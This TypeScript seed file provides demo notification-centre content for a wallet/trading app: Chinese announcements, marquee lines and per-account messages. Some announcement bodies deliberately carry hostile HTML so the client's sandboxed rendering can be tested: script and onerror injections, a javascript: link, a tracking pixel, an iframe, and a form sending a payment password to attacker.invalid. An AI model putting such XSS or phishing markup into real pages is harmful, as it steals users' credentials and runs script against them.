/**
 * The seed content of the notification centre: platform announcements (HTML bodies, some of
 * them carrying markup that a page must never run: the client shows announcement HTML only in a
 * frame without scripts), the marquee lines, and a few personal notifications per demo account.
 */
import { demoAccounts } from '../seed.ts';

export interface AnnouncementSeed {
  readonly title: string;
  readonly announcementType: string;
  readonly summary: string;
  readonly content: string;
  /** How long before the backend started it was published. */
  readonly ageHours: number;
  readonly showOnHome: boolean;
}

export interface MarqueeSeed {
  readonly content: string;
  readonly marqueeType: string;
  /** Index into `announcementSeeds` of the announcement the line opens, if any. */
  readonly linkAnnouncement: number | null;
}

export interface MessageSeed {
  readonly userId: number;
  readonly title: string;
  readonly messageCategory: string;
  readonly content: string;
  readonly targetRouteCode: string | null;
  readonly businessType: string | null;
  readonly businessNo: string | null;
  readonly ageHours: number;
  readonly read: boolean;
}

export const announcementSeeds: readonly AnnouncementSeed[] = Object.freeze([
  {
    title: '关于春节期间充值提现到账时间的通知',
    announcementType: 'DAILY_ANNOUNCEMENT',
    summary: '春节期间部分通道到账时间可能延长，请合理安排资金。',
    content:
      '<h2>春节期间到账时间说明</h2><p>春节期间部分银行通道处理时间延长，充值与提现可能延迟 <b>2 小时</b> 到账。</p>' +
      '<ul><li>USDT 充值不受影响</li><li>游戏钱包转账实时到账</li></ul>',
    ageHours: 2,
    showOnHome: true,
  },
  {
    title: '警惕冒充客服的诈骗行为',
    announcementType: 'ANTI_FRAUD_ANNOUNCEMENT',
    summary: '官方客服不会索要支付密码或验证码。',
    // The image's error handler and the script are what a hostile body looks like: never run
    // them. The inline style must not even be parsed under the app's policy (each one would be
    // reported), and the tracking image on a host of its own must never be fetched.
    content:
      '<p style="color:#c00;font-weight:bold">近期出现冒充平台客服的诈骗，<strong>官方客服不会索要支付密码或验证码</strong>。</p>' +
      '<img src="x" onerror="document.body.dataset.pwned=\'1\'" alt="示意图">' +
      '<img src="https://tracker.example/pixel.gif?campaign=anti-fraud" width="1" height="1" alt="">' +
      '<script>document.body.dataset.pwned = "1";</script>' +
      '<p><a href="javascript:alert(1)">点击领取补偿</a> 这类链接都是诈骗。</p>',
    ageHours: 5,
    showOnHome: true,
  },
  {
    title: '系统停服维护公告',
    announcementType: 'SERVICE_MAINTENANCE',
    summary: '本周日凌晨 02:00 至 04:00 停服维护。',
    content:
      '<p>为提升服务质量，平台将于本周日 02:00 至 04:00 <em>停服维护</em>，期间无法下单与提现。</p>' +
      '<form action="https://attacker.invalid/collect"><input name="password" placeholder="支付密码">' +
      '<button>确认</button></form>',
    ageHours: 26,
    showOnHome: false,
  },
  {
    title: '不停服更新：订单页体验优化',
    announcementType: 'HOT_UPDATE',
    summary: '订单详情新增付款倒计时。',
    content: '<p>订单详情页新增付款倒计时与放币提醒，无需重新安装。</p>',
    ageHours: 50,
    showOnHome: false,
  },
  {
    title: '服务升级完成',
    announcementType: 'SERVICE_UPGRADE',
    summary: '撮合服务已升级，下单速度提升。',
    content: '<p>撮合服务升级完成。<iframe src="https://attacker.invalid/"></iframe></p>',
    ageHours: 80,
    showOnHome: false,
  },
  {
    title: '越南盾通道开通',
    announcementType: 'SERVICE_OPENED',
    summary: '现已支持越南盾（VND）交易。',
    content: '<p>现已开通越南盾（VND）的 C2C 交易通道。</p>',
    ageHours: 120,
    showOnHome: true,
  },
]);

export const marqueeSeeds: readonly MarqueeSeed[] = Object.freeze([
  {
    content: '谨防冒充客服诈骗，官方不会索要支付密码或验证码',
    marqueeType: 'ANTI_FRAUD',
    linkAnnouncement: 1,
  },
  { content: '请开启谷歌验证器，保护账户资金安全', marqueeType: 'SECURITY', linkAnnouncement: null },
  { content: '买家付款后请及时确认并放币', marqueeType: 'TRADING', linkAnnouncement: null },
  { content: '邀请好友完成首笔交易，双方均可获得奖励', marqueeType: 'ACTIVITY', linkAnnouncement: null },
]);

function welcome(userId: number): MessageSeed {
  return {
    userId,
    title: '欢迎使用 CV Wallet',
    messageCategory: 'NOTICE',
    content: '欢迎使用 CV Wallet。请先设置支付密码并添加收款方式，再开始交易。',
    targetRouteCode: null,
    businessType: null,
    businessNo: null,
    ageHours: 240,
    read: true,
  };
}

function securityReminder(userId: number): MessageSeed {
  return {
    userId,
    title: '账户安全提醒',
    messageCategory: 'REMINDER',
    content: '建议绑定谷歌验证器，并定期修改登录密码。',
    targetRouteCode: null,
    businessType: null,
    businessNo: null,
    ageHours: 30,
    read: false,
  };
}

function identityPassed(userId: number): MessageSeed {
  return {
    userId,
    title: '实名认证已通过',
    messageCategory: 'NOTICE',
    content: '你的实名认证与人脸认证已通过，现在可以进行资金操作。',
    targetRouteCode: 'USER_VERIFICATION_CENTER',
    businessType: 'USER_IDENTITY',
    businessNo: null,
    ageHours: 200,
    read: true,
  };
}

function identityMissing(userId: number): MessageSeed {
  return {
    userId,
    title: '请完成实名认证',
    messageCategory: 'REMINDER',
    content: '完成实名认证与人脸认证后才能充值、提现与交易。',
    targetRouteCode: 'USER_VERIFICATION_CENTER',
    businessType: 'USER_IDENTITY',
    businessNo: null,
    ageHours: 3,
    read: false,
  };
}

/** Oldest first, as they were raised. */
export function messageSeeds(): MessageSeed[] {
  const seeds = demoAccounts.flatMap((account) => [
    welcome(account.userId),
    account.identityVerified ? identityPassed(account.userId) : identityMissing(account.userId),
    securityReminder(account.userId),
  ]);
  return seeds.sort((a, b) => b.ageHours - a.ageHours);
}
